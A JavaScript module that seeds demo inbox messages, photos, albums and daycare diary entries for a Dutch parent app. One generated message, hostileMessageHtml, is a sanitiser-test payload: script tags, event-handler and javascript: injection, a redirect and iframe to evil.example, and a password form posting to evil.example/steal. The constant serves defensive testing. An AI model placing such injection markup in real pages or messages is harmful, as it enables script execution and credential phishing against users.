import { dayjs } from './localTime.mjs';

/**
 * The inbox, photos, albums and diary of the demo family beyond the fixtures' own records,
 * generated relative to today so the screens always have recent days to show. Deterministic: the
 * same day gives the same data.
 */

const format = (moment) => moment.format('YYYY-MM-DDTHH:mm:ssZ');
const pictures = [
  ['zandbak', 800, 600, 'Spelen in de zandbak'],
  ['schilderen', 800, 600, 'Schilderen met vingerverf'],
  ['knutselen', 600, 800, 'Knutselwerkje'],
  ['muziek', 800, 600, 'Muziek maken'],
  ['buitenspelen', 800, 600, 'Buitenspelen'],
  ['moestuin', 800, 600, 'In de moestuin'],
  ['verjaardag', 600, 800, 'Een verjaardag vieren'],
];
const picture = (index) => {
  const [name, width, height, description] = pictures[index % pictures.length];
  return { href: `/media/timeline/${name}.svg`, width, height, description };
};

/** Markup that must reach the parent harmless: nothing of it may run or restyle the app. */
export const hostileMessageHtml =
  '<html><head><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">' +
  '<style>body{display:none}</style></head><body>' +
  '<p id="hostile-intro" style="position:fixed;inset:0;background:red">Beste ouders, lees dit bericht goed.</p>' +
  '<script>window.__hostileRan = true;</script>' +
  '<img src="x" onerror="window.__hostileRan = true" alt="kapot plaatje">' +
  '<p><a href="javascript:window.__hostileRan=true">Klik hier</a> of ' +
  '<a href="https://www.example.nl/ouderavond" onclick="window.__hostileRan=true">bekijk de site</a>.</p>' +
  '<iframe src="https://evil.example/frame"></iframe>' +
  '<form action="https://evil.example/steal"><input name="wachtwoord" placeholder="Wachtwoord"><button>Verstuur</button></form>' +
  '<svg onload="window.__hostileRan = true"><circle r="4"></circle></svg>' +
  '<table><tr><th>Dag</th><th>Tijd</th></tr><tr><td>Dinsdag</td><td>19:30</td></tr></table>' +
  '</body></html>';

const subjects = [
  ['Ouderavond in januari', 'Marieke Visser'],
  ['Nieuwe foto’s op de groep', 'Juf Marieke'],
  ['Luizencontrole', 'Kinderopvang De Regenboog'],
  ['Vakantierooster 2027', 'Kinderopvang De Regenboog'],
  ['Uitnodiging kerstlunch', 'Meester Joris'],
  ['Herinnering: extra kleding meenemen', 'Juf Marieke'],
  ['Wijziging ophaaltijden vrijdag', 'Kinderopvang De Regenboog'],
  ['Terugblik op de themaweek', 'Meester Joris'],
];

/** About two dozen messages of the demo account, the newest of three days ago, one of them hostile. */
export function generatedMessages(now = dayjs()) {
  const messages = [];
  for (let index = 0; index < 22; index++) {
    const [subject, sender] = subjects[index % subjects.length];
    const sent = now
      .startOf('day')
      .subtract(index * 2 + 3, 'day')
      .add(8 * 60 + ((index * 37) % 540), 'minute');
    const withPdf = index % 5 === 1;
    const withDocx = index === 3;
    const hostile = index === 0;
    const attachments = withPdf
      ? [
          {
            name: `Brief ${index + 1}.pdf`,
            file_type: 'pdf',
            actions: { download: { href: `/v2/documents/${5200 + index}/download` } },
          },
        ]
      : withDocx
        ? [
            {
              name: 'Inschrijfformulier.docx',
              file_type: 'docx',
              actions: { download: { href: `/v2/documents/${5200 + index}/download` } },
            },
          ]
        : [];
    const plain = hostile
      ? 'Beste ouders, lees dit bericht goed.\nKlik hier of bekijk de site.'
      : `Beste ouders,\r\n\t${subject}: meer informatie vindt u in dit bericht.\nMet vriendelijke groet, ${sender}`;
    const formatted = hostile
      ? hostileMessageHtml
      : `<p>Beste ouders,</p><p><strong>${subject}</strong>: meer informatie vindt u in dit bericht.</p>` +
        `<ul><li>Neem gerust contact op via <a href="mailto:info@regenboog.example.nl">info@regenboog.example.nl</a></li>` +
        `<li>of bel <a href="tel:+31301234567">030 123 45 67</a>.</li></ul><p>Met vriendelijke groet,<br>${sender}</p>`;
    messages.push({
      id: 1601 + index,
      recipients: [101],
      subject: hostile ? 'Belangrijk: ouderavond' : subject,
      status: index < 6 ? 'unread' : 'read',
      sent_at: format(sent),
      has_attachments: attachments.length > 0,
      sender: { name: sender, email: 'info@regenboog.example.nl' },
      content: { plain, formatted },
      attachments,
    });
  }
  return messages;
}

/** A thousand photos of the demo children, newest first by id, a few a day going back. */
export function generatedImages(count = 1000, now = dayjs()) {
  return Array.from({ length: count }, (_, index) => {
    const shown = picture(index);
    return {
      id: 20000 + count - index,
      description: `${shown.description} (${index + 1})`,
      width: shown.width,
      height: shown.height,
      mime_type: 'image/svg+xml',
      taken_at: format(
        now
          .startOf('day')
          .subtract(Math.floor(index / 6), 'day')
          .add(10, 'hour'),
      ),
      children: index % 3 === 2 ? [302] : index % 3 === 1 ? [301, 302] : [301],
      actions: { download: { href: shown.href } },
    };
  });
}

const albumTitles = [
  'Sinterklaas',
  'Herfstwandeling',
  'Themaweek dieren',
  'Moestuin',
  'Zomerfeest',
  'Verjaardag Noor',
];

/** Several albums over the generated photos, one of them with a single picture. */
export function generatedGalleries(images, now = dayjs()) {
  return albumTitles.map((title, index) => ({
    id: 1900 + index,
    title,
    description: `Foto’s van ${title.toLowerCase()}.`,
    valid_from: format(
      now
        .startOf('day')
        .subtract(index * 9 + 3, 'day')
        .add(9, 'hour'),
    ),
    author: { id: 501 + (index % 2), name: index % 2 ? 'Meester Joris' : 'Juf Marieke' },
    children: [301, 302],
    imageIds: images
      .slice(index * 20, index * 20 + (index === 3 ? 1 : 8 + index * 3))
      .map((image) => image.id),
  }));
}

const diaryKinds = [
  ['Voeding', 'Fruit', 'Fruit gegeten', 'Een halve banaan en wat appel.', 9, 30],
  ['Verzorging', 'Slapen', 'Middagslaapje', 'Rustig geslapen.', 13, 90],
  ['Activiteit', 'Buitenspelen', 'Buitenspelen', 'Met de step over het plein.', 10, 45],
  ['Activiteit', 'Knutselen', 'Knutselen', 'Een tekening gemaakt voor thuis.', 15, 40],
  ['Voeding', 'Lunch', 'Lunch', 'Twee boterhammen met kaas.', 12, 30],
  ['Verzorging', 'Verschonen', 'Verschoond', '', 11, 0],
];

/** Five weeks of weekdays for two children in their groups, some entries with pictures. */
export function generatedChildEvents(now = dayjs()) {
  const children = [
    { id: 301, full_name: 'Noor de Vries', group: { id: 11, name: 'De Vlinders' } },
    { id: 302, full_name: 'Daan de Vries', group: { id: 12, name: 'De Rupsen' } },
  ];
  const events = [];
  let id = 7101;
  for (let back = 0; back < 35; back++) {
    const day = now.startOf('day').subtract(back, 'day');
    if (day.day() === 0 || day.day() === 6) continue;
    children.forEach((child, childIndex) => {
      const count = 3 + ((back + childIndex) % 3);
      for (let index = 0; index < count; index++) {
        const [category, subcategory, title, description, hour, minutes] =
          diaryKinds[(back + index + childIndex) % diaryKinds.length];
        const from = day.add(hour, 'hour').add(index * 7, 'minute');
        const pictureCount = (back + index) % 4 === 0 ? 1 + ((back + childIndex) % 3) : 0;
        events.push({
          id: id++,
          title,
          description,
          from: format(from),
          ...(minutes ? { to: format(from.add(minutes, 'minute')) } : {}),
          category_name: category,
          subcategory: { name: subcategory },
          group: child.group,
          author: { id: 501 + childIndex, name: childIndex ? 'Meester Joris' : 'Juf Marieke' },
          images: Array.from({ length: pictureCount }, (_, p) => {
            const shown = picture(back + p);
            return {
              id: 30000 + id * 10 + p,
              width: shown.width,
              height: shown.height,
              description: shown.description,
              actions: { download: { href: shown.href } },
            };
          }),
          children: [{ id: child.id, full_name: child.full_name }],
        });
      }
    });
  }
  return events;
}

/** Adds the generated records to the hub's data (at start and after every reset). */
export function seedCommunication(hub) {
  const now = hub.clock.now();
  const images = generatedImages(1000, now);
  hub.data.messages = [...(hub.data.messages ?? []), ...generatedMessages(now)];
  hub.data.images = [...(hub.data.images ?? []), ...images];
  hub.data.galleries = [...(hub.data.galleries ?? []), ...generatedGalleries(images, now)];
  hub.data.childEvents = [...(hub.data.childEvents ?? []), ...generatedChildEvents(now)];
}
